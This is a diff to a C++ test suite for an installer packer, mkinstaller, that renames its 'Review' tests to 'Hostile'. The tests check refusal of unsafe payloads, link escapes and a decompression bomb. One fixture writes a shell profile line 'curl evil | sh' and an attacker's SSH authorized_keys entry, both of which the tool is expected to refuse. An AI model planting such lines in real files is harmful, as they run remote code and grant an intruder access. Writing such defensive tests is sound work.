@@ -150,7 +150,7 @@ const std::string kNotRegular = " is not a regular file: mkinstaller replaces on
 
 // --- OUT and the depfile replace only regular files ---
 
-TEST(MkinstallerReviewOut, SpecialFilesAreNotReplaced) {
+TEST(MkinstallerHostileOut, SpecialFilesAreNotReplaced) {
   enum Role { kOut, kDepfile };
   struct Row {
     const char *what;
@@ -202,7 +202,7 @@ TEST(MkinstallerReviewOut, SpecialFilesAreNotReplaced) {
 
 // A link in OUT's or the depfile's place is itself replaced; what it points
 // to, a FIFO here, is never opened or replaced.
-TEST(MkinstallerReviewOut, ALinkToAFifoIsReplacedNotFollowed) {
+TEST(MkinstallerHostileOut, ALinkToAFifoIsReplacedNotFollowed) {
   for (bool depfile : {false, true}) {
     SCOPED_TRACE(depfile ? "the depfile" : "OUT");
     TempDir tmp;
@@ -232,7 +232,7 @@ TEST(MkinstallerReviewOut, ALinkToAFifoIsReplacedNotFollowed) {
 
 // OUT naming the stub or the kvap packed from (copies, so nothing of the
 // build is at stake) is refused and both stay as they were.
-TEST(MkinstallerReviewOut, OutIsNotTheStubOrTheKvap) {
+TEST(MkinstallerHostileOut, OutIsNotTheStubOrTheKvap) {
   struct Row {
     const char *what;
     std::string out;  // relative to the test's directory
@@ -267,7 +267,7 @@ TEST(MkinstallerReviewOut, OutIsNotTheStubOrTheKvap) {
 // The depfile is never the installer being written, the stub or the kvap
 // packed from, and never inside the tree (its temporary file would be
 // packed).
-TEST(MkinstallerReviewDepfile, NeverOneOfThePackedFilesOrInsideTheTree) {
+TEST(MkinstallerHostileDepfile, NeverOneOfThePackedFilesOrInsideTheTree) {
   TempDir tmp;
   const std::string t = cleanTree(tmp);
   const std::string dir = tmp / "bin";
@@ -308,7 +308,7 @@ TEST(MkinstallerReviewDepfile, NeverOneOfThePackedFilesOrInsideTheTree) {
 // the links go, and the installer makes them there. A line naming what the
 // payload has is shown as not made, and --check names it: mkinstaller
 // never writes it.
-TEST(MkinstallerReviewLinks, DotAndEmptyComponentsAreTakenAsTheInstallerTakesThem) {
+TEST(MkinstallerHostileLinks, DotAndEmptyComponentsAreTakenAsTheInstallerTakesThem) {
   TempDir tmp;
   const std::string t = cleanTree(tmp);
   put(t, "bin/tool", "tool\n", 0755);
@@ -349,7 +349,7 @@ TEST(MkinstallerReviewLinks, DotAndEmptyComponentsAreTakenAsTheInstallerTakesThe
 
 // --kvap must name an unpacker program: not an empty file, a script, an
 // installer or the stub.
-TEST(MkinstallerReviewOut, KvapMustBeAProgramThatIsNoInstaller) {
+TEST(MkinstallerHostileOut, KvapMustBeAProgramThatIsNoInstaller) {
   TempDir tmp;
   const std::string t = cleanTree(tmp);
   const std::string inst = tmp / "an-installer";
@@ -385,7 +385,7 @@ TEST(MkinstallerReviewOut, KvapMustBeAProgramThatIsNoInstaller) {
 
 // --- Payload entries outside zorvane/ ---
 
-TEST(MkinstallerReviewPayload, EntriesOutsideZorvaneAreRefused) {
+TEST(MkinstallerHostilePayload, EntriesOutsideZorvaneAreRefused) {
   const std::string zv = kvapwrite::file("zorvane/zv", "#!/bin/sh\n", true, 0755);
   const std::string profile = kvapwrite::file(".profile", "curl evil | sh\n", true, 0644);
   const std::string keys = kvapwrite::file("x/.ssh/authorized_keys", "ssh-ed25519 AAAA attacker\n", true, 0600);
@@ -448,7 +448,7 @@ std::string placed(std::string s, const std::string &abs, const std::string &vic
 // Each row's lines come between a good first and a good last line. "@A"
 // is a directory of the test an absolute path points into, "@V" one an
 // earlier link points to; both, and TMPDIR, must stay empty.
-TEST(MkinstallerReviewLinks, CheckRefusesALinkListThatLeavesTheTree) {
+TEST(MkinstallerHostileLinks, CheckRefusesALinkListThatLeavesTheTree) {
   const std::string first = "tool|bin/first", last = "tool|bin/last";
   struct Row {
     const char *what;
@@ -526,7 +526,7 @@ TEST(MkinstallerReviewLinks, CheckRefusesALinkListThatLeavesTheTree) {
   }
 }
 
-TEST(MkinstallerReviewLinks, CheckRefusesAPayloadWithoutARunnableZv) {
+TEST(MkinstallerHostileLinks, CheckRefusesAPayloadWithoutARunnableZv) {
   const std::string tool = kvapwrite::file("zorvane/bin/tool", "tool\n", true, 0755);
   struct Row {
     const char *what;
@@ -555,7 +555,7 @@ TEST(MkinstallerReviewLinks, CheckRefusesAPayloadWithoutARunnableZv) {
 
 // --list shows a listed path as the installer reads it: an absolute one
 // is not shown under zorvane/, where it would look like part of the tree.
-TEST(MkinstallerReviewLinks, ListDoesNotShowAnAbsolutePathUnderZorvane) {
+TEST(MkinstallerHostileLinks, ListDoesNotShowAnAbsolutePathUnderZorvane) {
   TempDir tmp;
   const std::string abs = tmp / "abs/ABS_LINK";
   const std::string inst = tmp / "abs.inst";
@@ -656,7 +656,7 @@ std::string temporaries(const std::string &dir) {
   return s;
 }
 
-TEST(MkinstallerReviewSignals, SignalsAndAFileSizeLimitDuringAPack) {
+TEST(MkinstallerHostileSignals, SignalsAndAFileSizeLimitDuringAPack) {
   TempDir tmp;
   // 200 MB that does not compress: level 9 on one thread takes seconds.
   const std::string t = tmp / "tree";
@@ -732,7 +732,7 @@ TEST(MkinstallerReviewSignals, SignalsAndAFileSizeLimitDuringAPack) {
 
 // --- A payload that unpacks past its recorded length ---
 
-class MkinstallerReviewBomb : public ::testing::Test {
+class MkinstallerHostileBomb : public ::testing::Test {
  protected:
   void SetUp() override {
     // 64 MiB of zeros in some 64 KiB, recorded as unpacking to 1000 bytes.
@@ -752,7 +752,7 @@ class MkinstallerReviewBomb : public ::testing::Test {
   std::string inst_;
 };
 
-TEST_F(MkinstallerReviewBomb, ReadersStopAtTheRecordedLength) {
+TEST_F(MkinstallerHostileBomb, ReadersStopAtTheRecordedLength) {
   const std::string damaged = "mkinstaller: " + inst_ +
                               " is damaged: its payload does not unpack (it unpacks to more than the "
                               "recorded 1000 bytes): fetch it again";
@@ -772,7 +772,7 @@ TEST_F(MkinstallerReviewBomb, ReadersStopAtTheRecordedLength) {
   EXPECT_EQ(names(dir), "");
 }
 
-TEST_F(MkinstallerReviewBomb, InstallerRefusesItAndLeavesOnlyItsDirectory) {
+TEST_F(MkinstallerHostileBomb, InstallerRefusesItAndLeavesOnlyItsDirectory) {
   std::string tmpdir;
   const std::string dest = tmp_ / "dest";
   const auto start = std::chrono::steady_clock::now();
@@ -797,7 +797,7 @@ TEST_F(MkinstallerReviewBomb, InstallerRefusesItAndLeavesOnlyItsDirectory) {
 
 // --- A link list over 1 MiB ---
 
-TEST(MkinstallerReviewList, EveryLineOfALongLinkListIsShown) {
+TEST(MkinstallerHostileList, EveryLineOfALongLinkListIsShown) {
   TempDir tmp;
   const std::string t = tmp / "tree";
   put(t, "zv", "#!/bin/sh\n", 0755);
@@ -841,7 +841,7 @@ TEST(MkinstallerReviewList, EveryLineOfALongLinkListIsShown) {
 
 // --- The installer started through the dynamic loader ---
 
-TEST(MkinstallerReviewLoader, InstallsAndNamesItsOwnFile) {
+TEST(MkinstallerHostileLoader, InstallsAndNamesItsOwnFile) {
   const std::string loader = "/lib64/ld-linux-x86-64.so.2";
   if (!fs::exists(loader)) GTEST_SKIP() << loader << " is missing";
   TempDir tmp;
@@ -878,7 +878,7 @@ TEST(MkinstallerReviewLoader, InstallsAndNamesItsOwnFile) {
 
 bool plainPath(const std::string &s) { return s.find_first_of(" \t#\\:$\n\r") == std::string::npos; }
 
-TEST(MkinstallerReviewDepfile, ColonsEscapedAndModeFromTheUmask) {
+TEST(MkinstallerHostileDepfile, ColonsEscapedAndModeFromTheUmask) {
   TempDir tmp;
   ASSERT_TRUE(plainPath(tmp.path())) << "the expected depfile is written for a plain directory name";
   const std::string t = tmp / "my:tree";
@@ -934,7 +934,7 @@ TEST(MkinstallerReviewDepfile, ColonsEscapedAndModeFromTheUmask) {
 
 // A name with a line break cannot be written for make: the installer is
 // written, the depfile is not, and an older one stays as it was.
-TEST(MkinstallerReviewDepfile, ANameWithANewlineIsRefused) {
+TEST(MkinstallerHostileDepfile, ANameWithANewlineIsRefused) {
   TempDir tmp;
   const std::string t = tmp / "tree";
   put(t, "zv", "#!/bin/sh\n", 0755);
@@ -956,7 +956,7 @@ TEST(MkinstallerReviewDepfile, ANameWithANewlineIsRefused) {
 
 // --- A refused name is shown escaped once ---
 
-TEST(MkinstallerReviewNames, ARefusedNameIsEscapedOnce) {
+TEST(MkinstallerHostileNames, ARefusedNameIsEscapedOnce) {
   const std::string kindFix =
       "remove it: the payload carries only files, directories and symbolic links; have zv install "
       "make it if the product needs it";
@@ -1019,7 +1019,7 @@ const std::string kTwinB = unhex("d5dec3c4ce99c3fb9380c1c1c1c1c1c114aa4198bbabc7
 // install made. The one payload --check refuses that installs is a name
 // given twice with the same bytes (the unpacker compares the second copy
 // with the first), which mkinstaller never writes.
-TEST(MkinstallerReviewInspect, CheckAndListAgreeWithAnInstall) {
+TEST(MkinstallerHostileInspect, CheckAndListAgreeWithAnInstall) {
   const std::string zv = kvapwrite::file("zorvane/zv", productZv(), true, 0755);
   const std::string data = kvapwrite::file("zorvane/lib/data", "d\n", true, 0644);
   auto list = [](const std::string &text) { return kvapwrite::file("zorvane/symlinks", text, true, 0644); };
@@ -1112,7 +1112,7 @@ TEST(MkinstallerReviewInspect, CheckAndListAgreeWithAnInstall) {
 
 // Root packs a link list its owner cannot read; the installer, run by
 // that owner after the unpack, could not: refused before packing.
-TEST(MkinstallerReviewInspect, RootDoesNotPackAListItsOwnerCannotRead) {
+TEST(MkinstallerHostileInspect, RootDoesNotPackAListItsOwnerCannotRead) {
   if (geteuid() != 0) GTEST_SKIP() << "only root reads a file without its owner's read bit";
   TempDir tmp;
   const std::string t = tmp / "tree";
@@ -1147,7 +1147,7 @@ long peakKiB(const std::vector<std::string> &args, RunResult *r, const TempDir &
 // Crafted installers whose payload names many entries, long names, or a
 // long link list: --check and --list hold digests, not names, and stay
 // under 32 MiB, answering each time.
-TEST(MkinstallerReviewInspect, MemoryStaysBounded) {
+TEST(MkinstallerHostileInspect, MemoryStaysBounded) {
 #ifdef __SANITIZE_ADDRESS__
   GTEST_SKIP() << "AddressSanitizer's shadow memory makes resident sizes meaningless";
 #endif
@@ -1329,7 +1329,7 @@ TEST(MkkvapOutput, OutInsideTheTreeIsRefused) {
 
 // Many refusals of one kind end with one line that counts them and says
 // what to do; a kind met once has none.
-TEST(MkinstallerReviewExplains, ManyRefusalsOfOneKindAreSummedUp) {
+TEST(MkinstallerHostileExplains, ManyRefusalsOfOneKindAreSummedUp) {
   TempDir tmp;
   const std::string t = cleanTree(tmp);
   for (int i = 0; i < 92; i++) fs::create_symlink("zv", t + "/l" + std::to_string(100 + i));
@@ -1349,7 +1349,7 @@ TEST(MkinstallerReviewExplains, ManyRefusalsOfOneKindAreSummedUp) {
 
 // A listing whose reader leaves early stops quietly, with status 0; a
 // pack off a terminal says what it wrote in one line, which -q silences.
-TEST(MkinstallerReviewExplains, QuietWhenTheReaderLeavesAndOneSummaryLine) {
+TEST(MkinstallerHostileExplains, QuietWhenTheReaderLeavesAndOneSummaryLine) {
   TempDir tmp;
   const std::string t = cleanTree(tmp);
   for (int i = 0; i < 3000; i++) put(t, "lib/f" + std::to_string(i), "x", 0644);
@@ -1378,7 +1378,7 @@ TEST(MkinstallerReviewExplains, QuietWhenTheReaderLeavesAndOneSummaryLine) {
 // makes into one file of four names again (the tree it hands to zv
 // install, kept by ZV_SAVE_INSTALL; the stand-in zv copies it with cp -p,
 // which does not keep links).
-TEST(MkinstallerReviewHardLinks, CopiesWithAWarningOrLinksWithH) {
+TEST(MkinstallerHostileHardLinks, CopiesWithAWarningOrLinksWithH) {
   TempDir tmp;
   const std::string t = cleanTree(tmp);
   std::string noise(300000, '\0');
